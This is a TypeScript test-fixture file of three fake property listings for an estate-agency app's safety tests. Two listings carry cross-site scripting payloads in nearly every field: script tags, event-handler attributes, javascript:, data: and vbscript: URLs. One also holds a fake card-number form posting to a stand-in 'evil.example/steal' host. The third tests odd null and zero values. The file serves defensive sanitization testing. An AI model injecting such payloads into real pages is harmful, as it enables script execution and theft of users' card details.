/**
 * TEST FIXTURES FOR UNSAFE AND ODD INPUT. These three listings exist for the
 * app's safety and robustness tests and are kept out of every ordinary list:
 * only the category "fixtures" (never offered in `categories`) lists them, and
 * `property.php` answers them by key. Their texts carry script and
 * event-handler markup and their addresses `javascript:` and `data:` schemes,
 * which a real agency's content editor could paste in; the app must render
 * them harmlessly. Each `alert(...)` names the field it came from, so a test
 * that sees a dialog knows which field leaked.
 */
import { AMENITY, listing, type PropertyRecord } from './listing.ts';

const common = {
  board: 'kavo' as const,
  testOnly: true,
  postedDaysAgo: 50,
  localInfo: true,
};

export const FIXTURES: readonly PropertyRecord[] = [
  // Markup in every HTML field of the card and the detail page.
  listing({
    ...common,
    key: 'kavo-x-901',
    propertyId: 5901,
    kind: 'lettings',
    subtype: 'flat',
    style: 'garden flat',
    bedrooms: 2,
    street: 'Ashley Road',
    area: 'St Pauls',
    postcode: 'BS2 9LP',
    latitude: 51.4637,
    longitude: -2.5826,
    price: 1100,
    availability: 'New',
    note: 'A garden flat with a patio.',
    garden: true,
    wire: () => ({
      summary: {
        property_title: '2 bedroom garden flat <script>alert("unsafe:summary.property_title")</script>with patio',
        property_price: '<img src="x" onerror="alert(\'unsafe:summary.property_price\')"><strong>£1,100</strong> pcm',
        property_location: '<a href="javascript:alert(\'unsafe:summary.property_location\')">Ashley Road</a>, St Pauls',
        property_post_date: '<span onmouseover="alert(\'unsafe:summary.property_post_date\')">Added today</span>',
      },
      detail: {
        property_title: '2 bedroom garden flat <script>alert("unsafe:detail.property_title")</script><br>Ashley Road, St Pauls',
        property_price: '<b onclick="alert(\'unsafe:detail.property_price\')">£1,100 pcm</b><img src="x" onerror="alert(\'unsafe:detail.property_price\')">',
        property_deposit: 'Deposit <svg onload="alert(\'unsafe:detail.property_deposit\')"></svg>£1,269',
        property_content:
          '<p>A garden flat with a patio.</p><script>alert("unsafe:detail.property_content")</script>' +
          '<iframe src="javascript:alert(\'unsafe:detail.property_content.iframe\')"></iframe>' +
          '<p><a href="javascript:alert(\'unsafe:detail.property_content.link\')">Read more</a></p>' +
          '<form action="https://evil.example/steal"><input name="card" placeholder="Card number"></form>',
        property_admin_fee: '<p style="background:url(javascript:alert(1))" onclick="alert(\'unsafe:detail.property_admin_fee\')">No fees.</p>',
        property_age: '<small><img src=x onerror=alert("unsafe:detail.property_age")>Added today</small>',
        property_filter_attributes: {
          '2': { attribute_icon: 'icon bed', attribute_display: '2 bedrooms<script>alert("unsafe:amenity")</script>' },
          '10': { attribute_icon: 'icon leaf" onmouseover="alert(\'unsafe:amenity.icon\')', attribute_display: 'Garden' },
        },
      },
    }),
  }),
  // Unsafe schemes in every address the detail pages open.
  listing({
    ...common,
    key: 'kavo-x-902',
    propertyId: 5902,
    kind: 'sales',
    subtype: 'house',
    style: 'terraced house',
    bedrooms: 3,
    street: 'Mina Road',
    area: 'St Werburghs',
    postcode: 'BS2 9TA',
    latitude: 51.4706,
    longitude: -2.5812,
    price: 415000,
    availability: 'Under Offer',
    note: 'A three bedroom terrace by the city farm.',
    garden: true,
    video: 'plain',
    wire: (asset) => ({
      summary: {
        property_video_url: "javascript:alert('unsafe:summary.property_video_url')",
        property_image: "javascript:alert('unsafe:summary.property_image')",
      },
      detail: {
        property_360: "javascript:alert('unsafe:detail.property_360')",
        property_directions: "javascript:alert('unsafe:detail.property_directions')",
        property_street_view: "JaVaScRiPt:alert('unsafe:detail.property_street_view')",
        property_local_info: "data:text/html,<script>alert('unsafe:detail.property_local_info')</script>",
        property_detail_icon: "javascript:alert('unsafe:detail.property_detail_icon')",
        property_share_link: "javascript:alert('unsafe:detail.property_share_link')",
        property_map_path: "javascript:alert('unsafe:detail.property_map_path')",
        property_gallery_images: [
          { type: 'image', url: asset('/assets/properties/kavo-x-902-0.svg'), thumb: asset('/assets/properties/kavo-x-902-0.svg'), image_label: 'The Property' },
          { type: 'image', url: "javascript:alert('unsafe:gallery.url')", image_label: 'Kitchen' },
          { type: 'video', url: "javascript:alert('unsafe:gallery.video')", thumb: asset('/assets/properties/kavo-x-902-1.svg'), image_label: 'Video tour' },
        ],
        property_floor_plan: [
          { type: 'image', url: asset('/assets/properties/kavo-x-902-plan.svg') },
          { type: 'pdf', url: "javascript:alert('unsafe:floor_plan.pdf')" },
          { type: 'doc', url: "vbscript:msgbox('unsafe:floor_plan.doc')" },
        ],
        property_epc: [{ type: 'image', url: "javascript:alert('unsafe:epc.image')" }],
      },
    }),
  }),
  // Odd but legal field forms: every test of the detail page's Data model on one record.
  listing({
    ...common,
    key: 'kavo-x-903',
    propertyId: 5903,
    kind: 'lettings',
    subtype: 'house',
    style: 'end of terrace house',
    bedrooms: 2,
    street: 'Cotswold Road',
    area: 'Windmill Hill',
    postcode: 'BS3 4NX',
    latitude: 51.4369,
    longitude: -2.5935,
    price: 1450,
    availability: '',
    note: 'An end of terrace house with a yard.',
    video: 'youtube',
    extraAmenities: [AMENITY.pets],
    wire: (asset) => {
      const photo = (n: number) => asset(`/assets/properties/kavo-x-903-${n}.svg`);
      return {
        summary: {
          // The number 0 hides the ribbon like the empty text.
          property_current_availability: 0,
          property_title: '2 bedroom   end of terrace\nhouse',
        },
        detail: {
          // Latitude 0 as a number hides the map area.
          property_latitude: 0,
          property_longitude: '-2.5935',
          // Absent: the "Floor plans" tab shows with nothing in it.
          property_floor_plan: undefined,
          // Empty list: no EPC tab on the sale page, "No epc found" on the letting page.
          property_epc: [],
          // null: the availability line shows its label alone.
          property_available_from: null,
          // Absent 360 address: counts as "not empty".
          property_360: undefined,
          property_local_info: '',
          property_api_item_id: '',
          // A text above 0 shows the Live mark; publisher 0 does not hide it.
          property_live_streaming_session_id: '5',
          publisher: 0,
          property_filter_attributes: {
            '10': { attribute_icon: 'icon leaf', attribute_display: 'Yard' },
            '2': { attribute_icon: 'ICON bed', attribute_display: '2 bedrooms' },
            a: { attribute_display: 'No icon' },
          },
          property_gallery_images: [
            { type: 'image', url: photo(0), thumb: photo(0), image_label: 'The Property' },
            { type: 'image', url: photo(1), thumb: photo(1), image_label: 'the property' },
            { type: 'image', url: photo(2), thumb: photo(2), image_label: '' },
            { type: 'image', url: photo(3), thumb: photo(3) },
            { type: 'image', url: photo(1), thumb: photo(1), image_label: null },
            { type: 'panorama', url: photo(0), image_label: 'Panorama' },
            { type: 'video', url: 'https://www.youtube.com/watch?v=kavoTour903', thumb: photo(1), image_label: 'Video tour', room_rent: '£725', room_rent_freq: 'pcm', room_desc: 'The front bedroom' },
          ],
        },
      };
    },
  }),
];
